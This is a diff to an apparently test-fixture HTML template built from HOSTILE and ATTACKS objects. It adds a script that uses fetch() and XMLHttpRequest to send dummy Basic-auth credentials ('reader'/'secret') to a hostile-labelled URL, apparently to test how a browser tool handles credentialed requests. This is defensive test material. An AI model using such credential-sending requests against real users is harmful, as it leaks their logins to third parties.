@@ -99,6 +99,10 @@ ${links([ATTACKS.page, HOSTILE.plainLink, HOSTILE.prerendered, HOSTILE.credentia
 <button id="to-sms" ${BLOCK} onclick="location.href = 'sms:+15555550100'">sms</button>
 ${forms(HOSTILE.postRedirects.map(([, action]) => action))}
 <img src="${HOSTILE.challengedImage}" width="1" height="1">
+<script>
+fetch('${HOSTILE.challengedImage}?header', { headers: { Authorization: 'Basic cmVhZGVyOnNlY3JldA==' } }).catch(() => {});
+const xhr = new XMLHttpRequest(); xhr.open('GET', '${HOSTILE.challengedImage}?xhr', true, 'reader', 'secret'); xhr.send();
+</script>
 <iframe src="${HOSTILE.challengedFrame}" style="width:100%;height:40px;border:0"></iframe>`;
 
 
